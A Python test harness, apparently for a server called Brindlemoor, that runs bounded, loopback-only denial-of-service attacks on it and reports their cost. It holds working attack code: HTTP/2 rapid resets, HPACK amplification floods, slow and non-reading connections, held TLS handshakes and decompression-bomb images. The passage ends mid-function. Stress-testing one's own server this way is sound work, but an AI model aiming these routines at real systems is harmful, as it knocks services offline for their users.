#!/usr/bin/env python3
"""Repeats attacks against a server on loopback and reports what they cost it. Reports only; bounded in time and
count, loopback only (attacks from many addresses bind source addresses in 127.0.0.0/8).

The earlier attacks (clients that never authenticate, and some of members) share one server (and one TLS server)
and report, per attack, the server's peak resident memory, the slowest /health answer (probed every 0.2 s from
another loopback address) and member socket round trip, the 503 answers a well-behaved peer's small POST got and
the server's CPU time. The slot, TLS handshake and HTTP/2 non-reader attacks also report the fresh /health
answers, a member's HTTP requests from a fresh address and the resident memory 60 s after; the held handshakes
report a member's /health over a link with a 100 ms round trip.

The rows (ROWS: what a peer costs, counted whole) each run on a fresh server at the default caps (two rows raise
the connection cap to 4,400), in each of their modes (plain, TLS), twice, alternating the binaries given. Each
reports the fresh /health requests and a member's requests from a fresh address answered within 1 s (%), the
server's peak resident memory (VmHWM), its CPU seconds over the row (and per 15 s), and the row's own figure:
- HTTP/2 non-readers (16 x 256 held, TLS and plain; reconnecting when cut, plain; 4,096 held with the cap raised,
  TLS): connections opened, cut by the server, still open; the row's time runs once all have opened;
- idle TLS (1,024 and 4,096 proven idle connections): resident memory per idle connection;
- handshake churn (1,024 or 512 addresses each holding one half-sent ClientHello, sent again at once when cut):
  a member on a 100 ms or 300 ms round trip (a delaying relay in front of the server), requests answered of 18,
  and the churn's connections per second;
- reconnect floods (16 x 256 idle, 16 x 256 ClientHellos declaring 131,000 B): server CPU per 15 s;
- the member reserve (strangers hold the shared body budget, four members each hold 2 x 4 MiB: as members,
  unapproved after the owner set a password, after they left): the owner's eight 512 KiB chunks stored and 503;
- a second connection (2,048 addresses hold two each): a client holding one kept-alive connection, its second
  connection's /health answered;
- a shared address (a neighbour keeps 260 connections alive from it, past its share): the member's new
  connections cut before their answer, its kept-alive connection lost, its HTTP/2 file downloads sent GOAWAY;
- the accept pause (TLS handshakes every 50 ms beside 12,000 resets a second from two addresses, at the server
  or at a closed port, or none): handshake p50, p90, p99;
- NAT after a restart (600 TLS clients behind one address within 3 s; at the default burst and rate, and at the
  README's raised example, 2,000 and 400, set through the test limits as `server.json` would): refused at first,
  when the last was served.
Usage: attacks.py [--rows] BINARY[,BINARY...] [SECONDS per attack, default 10] [TEXT: only the attacks and rows
whose name holds it]. With one binary the earlier attacks run first; --rows, or several binaries (say the baseline
and a new build, compared side by side), runs the rows only. BM_ATTACK_RUNS sets the runs per row and mode (2).
Needs Debian's python3 (python3-websocket, python3-cryptography)."""
import hashlib
import json
import multiprocessing
import os
import resource
import secrets
import selectors
import signal
import socket
import struct
import sys
import threading
import time
import uuid

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(HERE, "..", "tests", "e2e"))
sys.path.insert(0, os.path.join(HERE, "..", "tests", "e2e", "lib"))
import http2_test as h2  # noqa: E402
import limits_test as lt  # noqa: E402
import images_test  # noqa: E402
import socket_test as st  # noqa: E402
from brindlemoor_e2e import rss_kib  # noqa: E402

BODY = 5 * 1024 * 1024 - 1
CHUNK = b"x" * 65536


class Watch:
    """Samples memory, /health and a member's socket round trip while an attack runs."""

    def __init__(self, server, member_client):
        self.server, self.client = server, member_client
        self.stop = threading.Event()
        self.peak = 0
        self.health_worst = 0.0
        self.health_asked = 0
        self.health_failures = 0
        self.socket_worst = 0.0
        self.socket_failures = 0
        self.busy = 0  # 503 answers to a well-behaved peer's small POST
        self.member_token = None  # set: a member's HTTP request on a fresh connection is probed as well
        self.member_asked = 0
        self.member_missed = 0  # not answered within 1 s, or answered 503

    def small_post(self):
        if self.server.tls:
            return
        try:
            s = socket.socket()
            s.settimeout(5)
            s.bind(("127.0.0.251", 0))
            s.connect(("127.0.0.1", self.server.port))
            s.sendall(b"POST /membership/leave HTTP/1.1\r\nHost: x\r\nConnection: close\r\n"
                      b"Content-Type: application/json\r\nContent-Length: 2\r\n\r\n{}")
            if s.recv(65536).startswith(b"HTTP/1.1 503"):
                self.busy += 1
            s.close()
        except OSError:
            pass

    def fresh_connection(self, source):
        """A new connection from `source` (TLS on the TLS server)."""
        s = socket.socket()
        s.settimeout(5)
        s.bind((source, 0))
        s.connect(("127.0.0.1", self.server.port))
        if self.server.tls:
            s = tls_wrap(s, ["http/1.1"])
        return s

    def health(self):
        self.health_asked += 1
        started = time.monotonic()
        try:
            s = self.fresh_connection("127.0.0.250")
            s.sendall(b"GET /health HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n")
            ok = s.recv(65536).startswith(b"HTTP/1.1 200")
            s.close()
        except OSError:  # ssl.SSLError is one
            ok = False
        took = time.monotonic() - started
        self.health_worst = max(self.health_worst, took)
        if not ok or took > 1:
            self.health_failures += 1

    def round_trip(self):
        if self.client is None:
            return
        started = time.monotonic()
        try:
            self.client.send({"type": "nothing-such", "requestId": str(uuid.uuid4())})
            ok = self.client.recv_type("error", timeout=5) is not None
        except Exception:
            ok = False
        took = time.monotonic() - started
        self.socket_worst = max(self.socket_worst, took)
        if not ok or took > 1:
            self.socket_failures += 1

    def member_request(self):
        self.member_asked += 1
        started = time.monotonic()
        try:
            s = self.fresh_connection("127.0.0.249")
            s.sendall(b"GET /files/limits HTTP/1.1\r\nHost: x\r\nConnection: close\r\nOrigin: " +
                      st.ORIGIN.encode() + b"\r\nAuthorization: Bearer " + self.member_token.encode() + b"\r\n\r\n")
            head = s.recv(65536)
            s.close()
            ok = head.startswith(b"HTTP/1.1 ") and not head.startswith(b"HTTP/1.1 503")
        except OSError:
            ok = False
        if not ok or time.monotonic() - started > 1:
            self.member_missed += 1

    def run(self):
        while not self.stop.is_set():
            self.peak = max(self.peak, rss_kib(self.server.process.pid))
            self.health()
            self.round_trip()
            self.small_post()
            if self.member_token:
                self.member_request()
            self.stop.wait(0.2)


def tls_wrap(sock, alpn):
    import ssl
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname, ctx.verify_mode = False, ssl.CERT_NONE
    ctx.set_alpn_protocols(alpn)
    return ctx.wrap_socket(sock, server_hostname="localhost")


def body_connections(port, count, stop, sources):
    """`count` connections each sending a 5 MiB - 1 body to /files as fast as the server takes it; a refused or
    closed one is opened again."""
    socks = [None] * count

    def opened(i):
        s = socket.socket()
        s.setblocking(False)
        s.bind((sources[i % len(sources)], 0))
        try:
            s.connect(("127.0.0.1", port))
        except BlockingIOError:
            pass
        return [s, b"PUT /files/x HTTP/1.1\r\nHost: x\r\nOrigin: brindlemoor://app\r\n"
                   b"Content-Length: %d\r\n\r\n" % BODY, 0]

    while not stop.is_set():
        for i in range(count):
            if socks[i] is None:
                try:
                    socks[i] = opened(i)
                except OSError:
                    continue
            s, head, sent = socks[i]
            try:
                if head:
                    n = s.send(head)
                    socks[i][1] = head[n:]
                elif sent < BODY:
                    socks[i][2] += s.send(CHUNK[:min(len(CHUNK), BODY - sent)])
                try:
                    if s.recv(65536, socket.MSG_DONTWAIT) == b"":
                        raise ConnectionResetError
                except BlockingIOError:
                    pass
            except BlockingIOError:
                pass
            except OSError:
                s.close()
                socks[i] = None
        time.sleep(0.01)
    for entry in socks:
        if entry:
            entry[0].close()


def http2_streams(port, stop, streams=100):
    """One HTTP/2 connection with 100 streams each sending a 5 MiB - 1 body, within the windows it is given;
    refused streams are opened again."""
    while not stop.is_set():
        try:
            conn = h2.RawH2(port, settings=((1, 0), (2, 0), (4, 1 << 30)))
        except OSError:
            time.sleep(0.1)
            continue
        conn.sock.settimeout(0.05)
        window = {}
        sent = {}
        conn_window = 65535
        next_id = 1

        def open_stream():
            nonlocal next_id
            sid = next_id
            next_id += 2
            conn.request(sid, "PUT", "/files/x", extra=[("origin", "brindlemoor://app"),
                                                       ("content-length", str(BODY))], end_stream=False)
            window[sid], sent[sid] = 65535, 0

        try:
            for _ in range(streams):
                open_stream()
            while not stop.is_set():
                for sid in list(window):
                    n = min(window[sid], conn_window, 16384, BODY - sent[sid])
                    if n > 0:
                        conn.send(h2.frame(h2.DATA, 0, sid, CHUNK[:n]))
                        window[sid] -= n
                        conn_window -= n
                        sent[sid] += n
                try:
                    f = conn.read_frame()
                except socket.timeout:
                    continue
                if f is None:
                    break
                kind, flags, sid, payload = f
                if kind == h2.WINDOW_UPDATE:
                    inc = struct.unpack(">I", payload[:4])[0] & 0x7FFFFFFF
                    if sid == 0:
                        conn_window += inc
                    elif sid in window:
                        window[sid] += inc
                elif kind == h2.RST_STREAM or (kind in (h2.HEADERS, h2.DATA) and flags & h2.END_STREAM):
                    if window.pop(sid, None) is not None:
                        sent.pop(sid, None)
                        open_stream()
                elif kind == h2.GOAWAY:
                    break
        except OSError:
            pass
        conn.close()


def connect_many(port, count, sources):
    """Up to `count` connections, spread over the source addresses; those the server refuses are skipped."""
    held = []
    for i in range(count):
        try:
            s = socket.socket()
            s.bind((sources[i % len(sources)], 0))
            s.settimeout(2)
            s.connect(("127.0.0.1", port))
            held.append(s)
        except OSError:
            s.close()
    return held


def tls_context():
    import ssl
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname, ctx.verify_mode = False, ssl.CERT_NONE
    ctx.set_alpn_protocols(["http/1.1"])
    return ctx


def kept_alive_health(port, stop, per_address, addresses, tls=False, every=20, opened=None):
    """`per_address` connections from each of `addresses`, each asking GET /health once and again every `every`
    seconds, kept alive; each one the server closes (or refuses) is opened again at once. `opened` (a shared
    counter) counts the connections that sent their request."""
    import selectors
    import ssl
    sel = selectors.DefaultSelector()
    ctx = tls_context() if tls else None
    request = b"GET /health HTTP/1.1\r\nHost: x\r\n\r\n"
    waiting = [a for a in addresses for _ in range(per_address)]  # to be opened

    def open_one(source):
        try:
            s = lt.connect_from(source, port, timeout=2)
        except OSError:
            return False
        try:
            if ctx:
                s = ctx.wrap_socket(s, server_hostname="localhost")
            s.sendall(request)
            s.setblocking(False)
            sel.register(s, selectors.EVENT_READ, [source, time.monotonic() + every])
            if opened is not None:
                with opened.get_lock():
                    opened.value += 1
            return True
        except (OSError, ValueError):
            s.close()
            return False

    def drop(s, source):
        sel.unregister(s)
        s.close()
        waiting.append(source)

    next_ask = time.monotonic() + 1
    while not stop.is_set():
        waiting[:] = [a for a in waiting if stop.is_set() or not open_one(a)]
        for key, _ in sel.select(timeout=0.05 if waiting else 0.2):
            try:
                if key.fileobj.recv(65536):
                    continue
            except (BlockingIOError, ssl.SSLWantReadError):
                continue
            except OSError:
                pass
            drop(key.fileobj, key.data[0])
        if time.monotonic() >= next_ask:
            next_ask = time.monotonic() + 1
            for key in list(sel.get_map().values()):
                if key.data[1] <= time.monotonic():
                    key.data[1] = time.monotonic() + every
                    try:
                        key.fileobj.send(request)
                    except (OSError, ssl.SSLWantWriteError):
                        drop(key.fileobj, key.data[0])
    for key in list(sel.get_map().values()):
        key.fileobj.close()
    sel.close()


def handshakes_and_a_distant_member(port, stop, per_address, addresses, round_trip=0.1, attempts=24):
    """`per_address` unfinished handshakes from each of `addresses`, each closed one opened again at once, and
    beside them a member on a link with `round_trip` asking /health over TLS on a new connection each time."""
    strangers = threading.Thread(target=held_connections, args=(port, stop, per_address, addresses, b"\x16\x03"))
    strangers.start()
    time.sleep(1)
    answered = asked = 0
    while not stop.is_set() and asked < attempts:
        asked += 1
        answered += lt.slow_tls_health(port, "127.0.0.248", round_trip) == b"200"
    strangers.join()
    NOTES.append(f"  member at {round_trip * 1000:.0f} ms round trip: {answered} of {asked} answered")


NOTES = []  # lines an attack has to add to its row


def idle_sockets(port, stop, count, sources):
    held = connect_many(port, count, sources)
    stop.wait()
    for s in held:
        s.close()


def trickled_prefaces(port, stop, count, sources):
    socks = [[s, 0] for s in connect_many(port, count, sources)]
    while not stop.wait(1):
        for entry in socks:
            s, at = entry
            if s is None:
                continue
            try:
                s.send(h2.PREFACE[at % len(h2.PREFACE):at % len(h2.PREFACE) + 1])
                entry[1] += 1
            except OSError:
                s.close()
                entry[0] = None
    for s, _ in socks:
        if s:
            s.close()


def large_document(server, owner_client, target=400_000):
    """Grows the document the way a member trusted with "manageRoles" can: room permission entries are stored as
    sent, further keys included. Gives the size of the snapshot a permission-capable viewer then receives."""
    keeper = st.Member("Keeper")
    keeper_client = server.connect(keeper)
    keeper_client.recv_type("snapshot")
    owner_client.request({"type": "createRole", "name": "Keeper", "color": "#123456",
                          "permissions": ["manageRoles"], "requestId": str(uuid.uuid4())})
    role_id = next(r["id"] for r in owner_client.snapshot["roles"] if r["name"] == "Keeper")
    reply = owner_client.request({"type": "setRoles", "userId": keeper.id, "roleIds": [role_id],
                                  "requestId": str(uuid.uuid4())})
    assert reply["type"] == "success", reply
    everyone = next(r["id"] for r in owner_client.snapshot["roles"] if r["name"] == "@everyone")
    targets = [("role", everyone), ("role", role_id), ("member", keeper.id),
               ("member", next(m["id"] for m in owner_client.snapshot["members"] if m["id"] != keeper.id))]
    rooms = [r["id"] for r in owner_client.snapshot["rooms"]]
    # One message may carry at most 250,000 bytes: the entries go out room by room.
    note = "n" * (target // (len(rooms) * len(targets)))
    for room in rooms:
        overwrites = [{"type": kind, "targetId": target_id, "allow": [], "deny": [], "note": note}
                      for kind, target_id in targets]
        reply = keeper_client.request({"type": "setRoomPermissions", "roomId": room, "overwrites": overwrites,
                                       "requestId": str(uuid.uuid4())})
        assert reply["type"] == "success", reply
    keeper_client.close()
    # The snapshot that came before the last reply.
    return len(json.dumps({"type": "snapshot", "snapshot": keeper_client.snapshot}))


def stalled_snapshots(server, stop, owner_client, reauthentications=300):
    """16 members' sockets with permission-capable snapshots that never read, sending 300 `reauthenticate`
    messages between them: each answer is a snapshot broadcast to every socket."""
    size = large_document(server, owner_client)
    print(f"  (snapshot for permission-capable viewers: {size / 1000:.0f} KB)", flush=True)
    members = [st.Member(f"M{i}") for i in range(4)]
    clients = []
    for m in members:
        for _ in range(4):
            try:
                clients.append((m, server.connect(m)))
            except Exception:
                pass
    for i in range(reauthentications):
        m, c = clients[i % len(clients)]
        try:
            c.send({"type": "reauthenticate", "token": server.token(m)})
        except Exception:
            pass
    stop.wait()
    for _, c in clients:
        c.close()


def server_cpu_seconds(pid):
    with open(f"/proc/{pid}/stat") as f:
        fields = f.read().rsplit(")", 1)[1].split()
    return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


IMAGE_BYTES = 3 * 1024 * 1024
IMAGE = secrets.token_bytes(IMAGE_BYTES)
IMAGE_HASH = hashlib.sha256(IMAGE).hexdigest()
IMAGE_PATH = f"/branding/banner/{IMAGE_HASH}.webp"


def store_image(server):
    """The 3 MiB stored image the document refers to (any bytes do: it is served as stored)."""
    os.makedirs(os.path.join(server.folder, "branding"), exist_ok=True)
    with open(os.path.join(server.folder, "branding", f"banner-{IMAGE_HASH}.webp"), "wb") as f:
        f.write(IMAGE)


def threads(count, target, *args):
    """Runs `count` copies of an attack side by side until they return."""
    ts = [threading.Thread(target=target, args=(i,) + args) for i in range(count)]
    for t in ts:
        t.start()
    for t in ts:
        t.join()


def rapid_resets(port, stop, clients, sources):
    """Clients sending HEADERS + RST_STREAM pairs, reconnecting whenever the server closes."""
    threads(clients, lambda i: lt.rapid_resets(port, stop, source=sources[i % len(sources)]))


def zero_window_image_gets(port, stop, connections, sources):
    """HTTP/2 connections with every window shut, each asking for the stored image 100 times; reopened when the
    server closes them."""
    while not stop.is_set():
        held = []
        for i in range(connections):
            try:
                held.append(lt.zero_window_gets(port, IMAGE_PATH, 100, sources[i % len(sources)]))
            except OSError:
                pass
        stop.wait(2)
        for c in held:
            c.close()


def unread_image_gets(port, stop, count, sources):
    held = []
    for i, source in enumerate(sources):
        held += lt.never_reading_gets(port, IMAGE_PATH, count // len(sources), source)
    stop.wait()
    for s in held:
        s.close()


def declared_body_holders(port, stop, count, length):
    """`count` sockets from one address declaring a body each and sending one byte; reopened when closed."""
    declared_body_holders_from(port, stop, count, length, "127.0.0.1")


def declared_body_holders_from(port, stop, count, length, source, token=None):
    """`declared_body_holders` from `source`, with `token` as the bodies' bearer when given."""
    while not stop.is_set():
        held = lt.declared_bodies(port, count, length, source, token)
        for s in held:
            s.settimeout(0.2)
        while held and not stop.is_set():
            for s in list(held):
                try:
                    if s.recv(65536) == b"":
                        held.remove(s)
                        s.close()
                except socket.timeout:
                    pass
                except OSError:
                    held.remove(s)
                    s.close()
        for s in held:
            s.close()


def header_list_floods(port, stop, clients):
    """Header blocks of one large dynamic-table entry referred to again and again (HPACK amplification):
    each 1-byte reference decodes to about 4 KB."""
    value = b"v" * 4000
    # A literal added to the table (index 62 once added), then references to it.
    first = b"\x40" + h2.hpack_int(5, 7) + b"x-big" + h2.hpack_int(len(value), 7) + value
    refs = bytes([0x80 | 62]) * 16000

    def one(i):
        while not stop.is_set():
            try:
                conn = h2.RawH2(port, settings=((2, 0),))
            except OSError:
                time.sleep(0.05)
                continue
            sid = 1
            try:
                while not stop.is_set():
                    pseudo = h2.header_block([(":method", "GET"), (":scheme", "http"), (":path", "/health"),
                                              (":authority", "a")])
                    data = h2.frame(h2.HEADERS, 0, sid, pseudo + first)
                    for k in range(0, len(refs), 16000):
                        data += h2.frame(h2.CONTINUATION, 0, sid, refs[k:k + 16000])
                    data += h2.frame(h2.CONTINUATION, h2.END_HEADERS, sid, refs[:100])
                    conn.send(data)
                    sid += 2
            except OSError:
                pass
            conn.close()

    threads(clients, one)


def held_connections(port, stop, per_address, addresses, first_bytes=b"", opened=None):
    """`per_address` connections from each of `addresses` that send `first_bytes` (or nothing) and then wait;
    each one the server closes is opened again at once. `opened` (a shared counter) counts the connections."""
    import selectors
    sel = selectors.DefaultSelector()

    def open_one(source):
        try:
            s = lt.connect_from(source, port, timeout=2)
        except OSError:
            return
        if opened is not None:
            with opened.get_lock():
                opened.value += 1
        try:
            if first_bytes:
                s.sendall(first_bytes)
            s.setblocking(False)
            sel.register(s, selectors.EVENT_READ, source)
        except OSError:
            s.close()

    for source in addresses:
        for _ in range(per_address):
            open_one(source)
    while not stop.is_set():
        for key, _ in sel.select(timeout=0.2):
            s, source = key.fileobj, key.data
            try:
                if s.recv(65536):
                    continue
            except BlockingIOError:
                continue
            except OSError:
                pass
            sel.unregister(s)
            s.close()
            if not stop.is_set():
                open_one(source)
    for key in list(sel.get_map().values()):
        key.fileobj.close()
    sel.close()


def member_chunk_uploads(server, stop, owner, room, counts, limit=None):
    """The member uploads 512 KiB chunks one after another (an upload of one chunk, then cancelled), `limit` of
    them at most; counts [asked, answered 200, answered 503]."""
    token = server.token(owner, lifetime=3600)
    while not stop.is_set() and (limit is None or counts[0] < limit):
        counts[0] += 1
        try:
            status, body, _ = api(server, "POST", "/files", owner, {"roomId": room, "size": 524288}, timeout=10)
            if status == 503:
                counts[2] += 1
                continue
            upload = json.loads(body)["id"]
            status, _, _ = api(server, "PUT", f"/files/{upload}/0", owner, secrets.token_bytes(524288 + 28),
                               timeout=10)
            counts[1] += status == 200
            counts[2] += status == 503
            api(server, "DELETE", f"/files/{upload}", owner, timeout=10)
        except (OSError, ValueError, KeyError):
            pass
    del token


def bodies_beside_chunk_uploads(server, stop, owner, room, addresses, per_address, length, token=None):
    """Declared bodies of `length` bytes, `per_address` from each of `addresses` (with `token` as their bearer
    when given) and reopened as they close, while the owner uploads 512 KiB chunks; reports the chunks."""
    counts = [0, 0, 0]
    holders = [threading.Thread(target=declared_body_holders_from, args=(server.port, stop, per_address, length,
                                                                          source, token))
               for source in addresses]
    for t in holders:
        t.start()
    time.sleep(1)
    member_chunk_uploads(server, stop, owner, room, counts)
    for t in holders:
        t.join()
    print(f"  member's 512 KiB chunks: {counts[1]} of {counts[0]} stored, {counts[2]} answered 503", flush=True)


def strangers_hold_the_body_budget(server, stop, owner, room):
    """Strangers from 16 addresses declare 5 MiB bodies and trickle them while a member uploads chunks."""
    bodies_beside_chunk_uploads(server, stop, owner, room, [f"127.0.1.{i}" for i in range(1, 17)], 13, BODY)


def one_token_holds_the_reserve(server, stop, owner, room):
    """Another member's token on 5 declared 4 MiB bodies from each of 5 addresses while the owner uploads
    chunks."""
    hoarder = st.Member("Hoarder")
    client = server.connect(hoarder)  # admitted: a member from here on
    client.recv_type("snapshot")
    client.close()
    bodies_beside_chunk_uploads(server, stop, owner, room, [f"127.0.4.{i}" for i in range(1, 6)], 5,
                                4 * 1024 * 1024, server.token(hoarder, lifetime=3600))


def never_reading_h2(port, stop, clients, sources, make, read_every=None, read_bytes=128 * 1024):
    """`clients` HTTP/2 connections sending `make(stream)` for stream after stream and never reading (or, with
    `read_every`, reading `read_bytes` every so many seconds); each is opened again when the server closes it."""

    def one(i):
        while not stop.is_set():
            try:
                conn = h2.RawH2(port, source=sources[i % len(sources)])
                conn.sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
                conn.sock.settimeout(0.5)
            except OSError:
                time.sleep(0.05)
                continue
            stream, last_read = 1, time.monotonic()
            try:
                while not stop.is_set() and stream < 2 ** 31 - 2:
                    try:
                        conn.send(make(stream))
                        stream += 2
                    except socket.timeout:
                        pass
                    if read_every and time.monotonic() - last_read >= read_every:
                        last_read = time.monotonic()
                        got = 0
                        try:
                            while got < read_bytes:
                                chunk = conn.sock.recv(min(65536, read_bytes - got))
                                if not chunk:
                                    raise ConnectionResetError
                                got += len(chunk)
                        except socket.timeout:
                            pass  # nothing more to read this time
            except OSError:
                pass
            conn.close()

    threads(clients, one)


def h2_non_readers(port, stop, count, sources, tls=False, pings=100, reopen=True, tally=None, opened=None):
    """`count` HTTP/2 connections that each ask for the stored image with every window wide open, then, once the
    server's write to them waits, send `pings` PINGs, and never read: the answers pile up behind the write and the
    server parks the connection. One the server closes is opened again unless `reopen` is false (a PING every 2 s
    finds out: the server closes with data the client never reads still on its way, so no end of stream arrives
    before it). `tally` (a dict) gets the connections opened, closed by the server and open at the end; `opened`
    (a shared counter) counts them as they open."""
    import select
    request = (h2.PREFACE + h2.frame(h2.SETTINGS, 0, 0, struct.pack(">HIHIHI", 1, 0, 2, 0, 4, 1 << 30))
               + h2.frame(h2.WINDOW_UPDATE, 0, 0, struct.pack(">I", 1 << 30))
               + h2.frame(h2.HEADERS, h2.END_HEADERS | h2.END_STREAM, 1, h2.header_block(
                   [(":method", "GET"), (":scheme", "https" if tls else "http"), (":path", IMAGE_PATH),
                    (":authority", "a")])))
    ping_burst = b"".join(h2.frame(h2.PING, 0, 0, struct.pack(">Q", k)) for k in range(pings))
    poller = select.poll()
    held = {}  # descriptor: [socket, source, opened at, pinged, last probe]
    counts = tally if tally is not None else {}
    counts.update(opened=0, closed=0)

    def open_one(source):
        s = socket.socket()
        try:
            s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
            s.bind((source, 0))
            s.settimeout(5)
            s.connect(("127.0.0.1", port))
            if tls:
                s = tls_wrap(s, ["h2"])
            s.sendall(request)
            s.settimeout(0.2)
        except (OSError, ValueError):
            s.close()
            return
        held[s.fileno()] = [s, source, time.monotonic(), False, time.monotonic()]
        counts["opened"] += 1
        if opened is not None:
            with opened.get_lock():
                opened.value += 1
        poller.register(s.fileno(), select.POLLRDHUP | select.POLLHUP | select.POLLERR)

    def close_one(fd):
        poller.unregister(fd)
        held.pop(fd)[0].close()

    for i in range(count):
        if stop.is_set():
            break
        open_one(sources[i % len(sources)])
    while not stop.is_set():
        for fd, _ in poller.poll(100):
            source = held[fd][1]
            close_one(fd)
            counts["closed"] += 1
            if reopen and not stop.is_set():
                open_one(source)
        now = time.monotonic()
        for fd, entry in list(held.items()):
            if not entry[3] and now - entry[2] >= 1:
                entry[3] = True
                try:
                    entry[0].sendall(ping_burst)
                except OSError:
                    pass  # the server reads no more: it has parked the connection already
            elif entry[3] and now - entry[4] >= 2:
                entry[4] = now
                try:
                    entry[0].send(ping_burst[:17])
                except OSError:
                    pass
    counts["open"] = len(held)
    for fd in list(held):
        close_one(fd)


def proven_idle_tls(port, stop, count, sources, report):
    """`count` TLS connections from `sources`, each answered one /health (with a bearer token's 2 KB, as a member's
    client sends) and then kept open, idle: `report` gets how many were open at once and the server's resident
    memory then."""
    per_source = count // len(sources)
    held = [[] for _ in sources]

    def open_from(i):
        for _ in range(per_source):
            try:
                s = socket.socket()
                s.bind((sources[i], 0))
                s.settimeout(10)
                s.connect(("127.0.0.1", port))
                s = tls_wrap(s, ["http/1.1"])
                s.sendall(b"GET /health HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer " + b"t" * 2000 + b"\r\n\r\n")
                if not s.recv(65536).startswith(b"HTTP/1.1 200"):
                    s.close()
                    continue
                held[i].append(s)
            except OSError:
                pass

    report["before"] = rss_kib(report["pid"])
    threads(len(sources), open_from)  # however long it takes: the attack's time runs from there
    report["open"] = sum(len(h) for h in held)
    time.sleep(2)
    report["rss"] = rss_kib(report["pid"])
    stop.wait()
    for h in held:
        for s in h:
            s.close()


def body_head(stream):
    """A request head whose body never comes: its handler waits, and past the handler cap streams are refused."""
    return h2.frame(h2.HEADERS, h2.END_HEADERS, stream, h2.header_block(
        [(":method", "POST"), (":scheme", "http"), (":path", "/membership/leave"), (":authority", "a"),
         ("content-length", "100")]))


def one_byte_windows(port, stop, connections, sources):
    """HTTP/2 connections asking for the stored image with every window shut, then opening the stream's and the
    connection's windows one byte at a time, reading (and dropping) what comes."""

    def one(i):
        while not stop.is_set():
            try:
                conn = h2.RawH2(port, settings=((1, 0), (2, 0), (4, 0)), source=sources[i % len(sources)])
                conn.request(1, "GET", IMAGE_PATH)
                conn.sock.setblocking(False)
            except OSError:
                time.sleep(0.05)
                continue
            one_byte = struct.pack(">I", 1)
            # One byte of window per write, so the server sees each on its own.
            burst = h2.frame(h2.WINDOW_UPDATE, 0, 1, one_byte) + h2.frame(h2.WINDOW_UPDATE, 0, 0, one_byte)
            try:
                while not stop.is_set():
                    try:
                        conn.send(burst)
                        while conn.sock.recv(65536):
                            pass
                    except BlockingIOError:
                        pass
            except OSError:
                pass
            conn.close()

    threads(connections, one)


# Attacks after which memory is looked at again once the server has had a minute to give it back.
SETTLE_AFTER = {"HTTP/2 malformed HEADERS, never read, 4 conns", "HTTP/2 HEADERS-only flood, never read, 2 conns",
                "HTTP/2 slow reader (128 KiB / 10 s), 2 sources", "HTTP/2 empty DATA flood, 4 conns",
                "HTTP/2 one-byte windows on a file, 4 conns"}
SETTLE_SECONDS = float(os.environ.get("BM_ATTACK_SETTLE_SECONDS", "60"))


# --- Members and the owner: image bombs, upload reservations, the password window, JSON ends ----------------

def api(server, method, path, member, body=b"", headers=None, timeout=60):
    """One API request as `member` on its own connection: (status, body, seconds)."""
    import http.client
    conn = http.client.HTTPConnection("127.0.0.1", server.port, timeout=timeout)
    h = {"Origin": st.ORIGIN, "Authorization": "Bearer " + server.token(member, lifetime=3600)}
    h.update(headers or {})
    if isinstance(body, (dict, list)):
        body, h["Content-Type"] = json.dumps(body).encode(), "application/json"
    started = time.monotonic()
    try:
        conn.request(method, path, body=body, headers=h)
        res = conn.getresponse()
        return res.status, res.read(), time.monotonic() - started
    finally:
        conn.close()


def gif_lzw_constant(pixels, code_size=2):
    """The LZW data of `pixels` pixels of colour 0, coded as giflib codes them (runs 1, 2, 3, ... per table)."""
    clear, end = 1 << code_size, (1 << code_size) + 1
    out, acc, nbits = bytearray(), 0, 0
    state = {"next": end + 1, "bits": code_size + 1}

    def put(code):
        nonlocal acc, nbits
        acc |= code << nbits
        nbits += state["bits"]
        while nbits >= 8:
            out.append(acc & 0xFF)
            acc >>= 8
            nbits -= 8
        if state["next"] >= (1 << state["bits"]) and state["bits"] < 12:
            state["bits"] += 1

    put(clear)
    longest, codes = 1, {1: 0}  # run length -> code
    left = pixels
    while left > 0:
        run = min(longest, left)
        left -= run
        put(codes[run])
        if left == 0:
            break
        if state["next"] >= 4095:
            put(clear)
            state["next"], state["bits"], longest, codes = end + 1, code_size + 1, 1, {1: 0}
        else:
            codes[run + 1] = state["next"]
            state["next"] += 1
            longest = max(longest, run + 1)
    put(end)
    if nbits:
        out.append(acc & 0xFF)
    return bytes(out)


def gif_huge_frames(frames=110, side=8192):
    """A 1 x 1 screen with `frames` frames of side x side, each really coded (about 5 MB in all)."""
    data = gif_lzw_constant(side * side)
    blocks = b"".join(bytes([len(data[i:i + 255])]) + data[i:i + 255] for i in range(0, len(data), 255)) + b"\0"
    frame = b"\x2c" + struct.pack("<HHHHB", 0, 0, side, side, 0) + b"\x02" + blocks
    head = b"GIF89a" + struct.pack("<HHBBB", 1, 1, 0x81, 0, 0) + bytes([0, 0, 0, 255, 255, 255, 9, 9, 9, 7, 7, 7])
    return head + frame * frames + b"\x3b"


def png_chunk(kind, data):
    import zlib
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))


def png_text_bombs(megabytes=2):
    """A 1 x 1 PNG with about `megabytes` of zTXt chunks, each inflating to 64 MiB of zeros."""
    import zlib
    packed = zlib.compress(bytes(64 << 20), 9)
    bomb = png_chunk(b"zTXt", b"Comment\0\0" + packed)
    ihdr = png_chunk(b"IHDR", struct.pack(">IIBBBBB", 1, 1, 8, 6, 0, 0, 0))
    idat = png_chunk(b"IDAT", zlib.compress(b"\0\x10\x20\x30\xff"))
    return b"\x89PNG\r\n\x1a\n" + ihdr + bomb * (megabytes * 1024 * 1024 // len(bomb)) + idat + png_chunk(b"IEND", b"")


def jpeg_flat_turned(width=8000, height=4000, orientation=6):
    """A grey baseline JPEG of width x height (every block flat), with an EXIF orientation: 32 megapixels in
    about 125 KB."""
    def segment(marker, data):
        return bytes([0xFF, marker]) + struct.pack(">H", len(data) + 2) + data
    exif = b"Exif\0\0MM\0*" + struct.pack(">IHHHIHHI", 8, 1, 0x0112, 3, 1, orientation, 0, 0)
    one_code = bytes([1] + [0] * 15) + b"\0"  # a table holding one symbol (0) with the one-bit code "0"
    blocks = ((width + 7) // 8) * ((height + 7) // 8)
